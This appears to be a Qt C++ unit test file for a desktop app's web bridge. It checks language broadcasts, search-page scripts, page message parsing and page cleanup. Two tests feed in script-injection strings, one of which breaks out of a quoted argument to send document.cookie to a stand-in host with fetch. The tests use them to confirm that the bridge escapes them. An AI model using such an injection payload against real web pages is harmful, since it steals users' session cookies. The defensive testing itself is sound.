// The web bridge without a web engine: the one bridge and its channel
// objects, the page registry at shutdown, the language broadcast, page
// messages parsed off the GUI thread, and the page functions that wait for
// the search page.
#include "browser/WebBridge.h"
#include "browser/WebFunctions.h"
#include "core/Config.h"
#include "tests/support/TestEnvironment.h"

#include <QJsonArray>
#include <QJsonObject>
#include <QPointer>
#include <QSignalSpy>
#include <QThread>
#include <QWebChannel>

class TestWebBridge : public QObject
{
    Q_OBJECT

private:
    QStringList m_scripts;
    QList<QThread *> m_notifyThreads;

private slots:
    void initTestCase()
    {
        QVERIFY(!WebBridge::Instance());
        WebBridge::initWebBridge(nullptr);
        WebBridge *bridge = WebBridge::Instance();
        QVERIFY(bridge);
        connect(bridge, &WebBridge::toRunJs, this, [this](int page, const QString &script) {
            m_scripts << QStringLiteral("%1: %2").arg(page).arg(script);
        });
        connect(bridge, &WebBridge::webJsNotify, this, [this] { m_notifyThreads << QThread::currentThread(); });
    }

    void init()
    {
        m_scripts.clear();
        m_notifyThreads.clear();
        WebFunctions::setSearchPageReady(false);
        WebFunctions::setSitesPageReady(false);
    }

    void cleanup()
    {
        WebBridge::Instance()->deleteLaters();
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }

    void onlyTheFirstInitCreatesTheBridge()
    {
        WebBridge *bridge = WebBridge::Instance();
        WebBridge::initWebBridge(this);
        QCOMPARE(WebBridge::Instance(), bridge);
        QCOMPARE(bridge->parent(), nullptr);

        const QHash<QString, QObject *> objects = bridge->channel()->registeredObjects();
        QCOMPARE(objects.size(), 3);
        QCOMPARE(objects.value(QStringLiteral("bridge")), bridge);
        QCOMPARE(objects.value(QStringLiteral("qtObject")), bridge);
        QCOMPARE(objects.value(QStringLiteral("config")), Config::Instance());
    }

    void languageGoesToEveryRegisteredPage()
    {
        WebBridge *bridge = WebBridge::Instance();
        bridge->registerPage(16, new QObject(this));
        bridge->registerPage(2, new QObject(this));
        bridge->registerPage(1, new QObject(this));
        bridge->registerPage(-1, new QObject(this)); // no page has id -1

        bridge->changeLanguage(QStringLiteral("de"));
        QCOMPARE(bridge->lan(), QStringLiteral("de"));
        QCOMPARE(m_scripts, (QStringList{"1: window.languageChange ('de');",
                                          "2: window.languageChange ('de');",
                                          "16: window.languageChange ('de');"}));

        m_scripts.clear();
        bridge->changeLanguage(QString());
        QCOMPARE(bridge->lan(), QStringLiteral("en"));
        QCOMPARE(m_scripts.size(), 3);
        QCOMPARE(m_scripts.first(), QStringLiteral("1: window.languageChange ('en');"));
    }

    // Whatever the language text holds, the pages get it as one quoted
    // argument: the call stays the one call.
    void languageTextIsQuoted()
    {
        WebBridge *bridge = WebBridge::Instance();
        bridge->registerPage(1, new QObject(this));
        const QString hostile = QStringLiteral("en'); fetch('https://x.example/?c='+document.cookie); ('");
        bridge->changeLanguage(hostile);
        QCOMPARE(m_scripts, QStringList{QStringLiteral(
                                "1: window.languageChange ('en\\'); fetch(\\'https://x.example/?c=\\'+document.cookie); (\\'');")});
        m_scripts.clear();
        WebBridge::collectGaEvent(12, hostile);
        QCOMPARE(m_scripts, QStringList{QStringLiteral(
                                "1: window.gtagClientEvent('en\\'); fetch(\\'https://x.example/?c=\\'+document.cookie); (\\'', "
                                "'language', 'surface')")});
        bridge->changeLanguage(QStringLiteral("en"));
    }

    // Texts for the search page go in quoted as well.
    void searchPageTextsAreQuoted()
    {
        WebFunctions::setSearchPageReady(true);
        WebFunctions::searchKeyword(QStringLiteral("a\"); alert(1); (\""));
        WebFunctions::setDownloadSubtitlesLanguage(QStringLiteral("de\"); alert(1); (\""));
        QCOMPARE(m_scripts, (QStringList{"2: window.searchResult(\"a\\\"); alert(1); (\\\"\");",
                                          "2: window.downloadSubtitles(\"de\\\"); alert(1); (\\\"\");"}));
    }

    void deleteLatersDeletesEveryPageOnce()
    {
        WebBridge *bridge = WebBridge::Instance();
        QPointer<QObject> kept = new QObject;
        QPointer<QObject> gone = new QObject;
        bridge->registerPage(2, kept);
        bridge->registerPage(0x10000004, gone);
        delete gone; // a page already destroyed elsewhere is skipped

        bridge->deleteLaters();
        QVERIFY(bridge->pageIds().isEmpty());
        QVERIFY(!kept.isNull()); // deferred, not at once
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        QVERIFY(kept.isNull());

        // Nothing is left to tell about a language.
        bridge->changeLanguage(QStringLiteral("fr"));
        QVERIFY(m_scripts.isEmpty());
    }

    void pageMessagesArriveInOrderInTheGuiThread()
    {
        WebBridge *bridge = WebBridge::Instance();
        QSignalSpy spy(bridge, &WebBridge::webJsNotify);
        const QStringList messages = {
            QStringLiteral("{\"key\":\"search_page_ready\",\"value\":{}}"),
            QStringLiteral("not json"),
            QStringLiteral("[\"key\",\"value\"]"),
            QStringLiteral("{\"key\":\"only a key\"}"),
            QStringLiteral("{\"value\":\"only a value\"}"),
            QStringLiteral("{\"key\":\"download\",\"value\":[1,2],\"extra\":true}"),
            QStringLiteral("{\"key\":7,\"value\":null}"),
            QStringLiteral("{\"key\":\"last\",\"value\":\"it's done\"}"),
        };
        for (const QString &message : messages)
            bridge->notifyWebView(message);
        QTRY_COMPARE(spy.size(), 4);

        QCOMPARE(spy.at(0).at(0).toString(), QStringLiteral("search_page_ready"));
        QCOMPARE(spy.at(0).at(1).value<QJsonValue>(), QJsonValue(QJsonObject()));
        QCOMPARE(spy.at(1).at(0).toString(), QStringLiteral("download"));
        QCOMPARE(spy.at(1).at(1).value<QJsonValue>(), QJsonValue(QJsonArray{1, 2}));
        QCOMPARE(spy.at(2).at(0).toString(), QString()); // a key that is no text
        QCOMPARE(spy.at(2).at(1).value<QJsonValue>(), QJsonValue(QJsonValue::Null));
        QCOMPARE(spy.at(3).at(0).toString(), QStringLiteral("last"));
        QCOMPARE(spy.at(3).at(1).value<QJsonValue>(), QJsonValue(QStringLiteral("it's done")));
        for (QThread *thread : qAsConst(m_notifyThreads))
            QCOMPARE(thread, QThread::currentThread());
    }

    void searchPageFunctionsWaitForItsReadiness()
    {
        WebFunctions::setDownloadDefaultQuality(720);
        WebFunctions::setDownloadSubtitlesLanguage(QStringLiteral("de"));
        QVERIFY(m_scripts.isEmpty());
        QVERIFY(!WebFunctions::isSearchPageReady());

        WebFunctions::setSearchPageReady(true);
        QVERIFY(WebFunctions::isSearchPageReady());
        WebFunctions::setDownloadDefaultQuality(8640);
        WebFunctions::setDownloadSubtitlesLanguage(QStringLiteral("zh"));
        QCOMPARE(m_scripts, (QStringList{"2: window.downloadDefaultQuality(\"8640\");",
                                          "2: window.downloadSubtitles(\"zh\");"}));
    }

    // Scripts for the search and sites pages wait for them; the last one
    // wins and runs once.
    void heldBackScriptsRunOnceWhenTheirPageIsReady()
    {
        WebFunctions::searchKeyword(QStringLiteral("abc"));
        WebFunctions::searchKeyword(QStringLiteral("xyz"));
        WebFunctions::gaEvent(QStringLiteral("'a', 'b'"));
        WebFunctions::setHideAdult(true);
        WebFunctions::setUserReload();
        QVERIFY(m_scripts.isEmpty());

        WebFunctions::setSearchPageReady(true);
        QCOMPARE(m_scripts, QStringList{"2: window.searchResult(\"xyz\");"});
        WebFunctions::setSearchPageReady(true);
        WebFunctions::setUserReload();
        QCOMPARE(m_scripts.last(), QStringLiteral("16: window.userReload()"));

        // The scripts made the search and the user page; the switch reaches
        // them as well.
        m_scripts.clear();
        WebBridge::Instance()->registerPage(1, new QObject(this));
        WebBridge::Instance()->registerPage(0x8000, new QObject(this));
        WebFunctions::setSitesPageReady(true);
        WebFunctions::setHideAdult(false);
        QCOMPARE(m_scripts, (QStringList{"32768: window.gtagClientEvent('a', 'b')",
                                          "1: window.hideAdult('false');",
                                          "2: window.hideAdult('false');",
                                          "16: window.hideAdult('false');",
                                          "32768: window.hideAdult('false');"}));
    }

    void usageEventsGoToTheHomePage_data()
    {
        QTest::addColumn<int>("type");
        QTest::addColumn<QString>("script");
        QTest::newRow("8") << 8 << "1: window.gtagClientEvent('lib_downloading', 'lib', 'surface')";
        QTest::newRow("11") << 11 << "1: window.gtagClientEvent('play_video', 'play', 'surface')";
        QTest::newRow("12") << 12 << "1: window.gtagClientEvent('de', 'language', 'surface')";
        QTest::newRow("9, not in the table") << 9 << "1: window.gtagClientEvent('', '', 'surface')";
    }

    void usageEventsGoToTheHomePage()
    {
        QFETCH(int, type);
        QFETCH(QString, script);
        WebBridge::collectGaEvent(type, QStringLiteral("de"));
        QCOMPARE(m_scripts, QStringList{script});
    }

    // The page in front is recorded; history steps need a page.
    void currentPageAndHistory()
    {
        WebBridge *bridge = WebBridge::Instance();
        QSignalSpy history(bridge, &WebBridge::sShowCurrentPageHistory);
        bridge->setShowCurrentPageHistory(32, true);
        QCOMPARE(bridge->currentPageId(), 32);
        QCOMPARE(history.count(), 1);
        QCOMPARE(history.at(0).at(0).toInt(), 32);
        QCOMPARE(history.at(0).at(1).toBool(), true);

        bridge->back(32);
        bridge->forward(64);
        QCOMPARE(history.count(), 1);
        QVERIFY(!bridge->canGoBack(32));
        bridge->runJs(-1, QStringLiteral("window.nothing();"));
        QVERIFY(m_scripts.isEmpty());
        QVERIFY(!bridge->canGoForward(32));

        QSignalSpy scrolled(bridge, &WebBridge::sPageScrolled);
        bridge->pageScrolled(1, 240);
        QCOMPARE(scrolled.count(), 1);
        QCOMPARE(scrolled.at(0).at(1).toInt(), 240);
    }
};

SONGVANE_TEST_MAIN(TestWebBridge)
#include "tst_webbridge.moc"
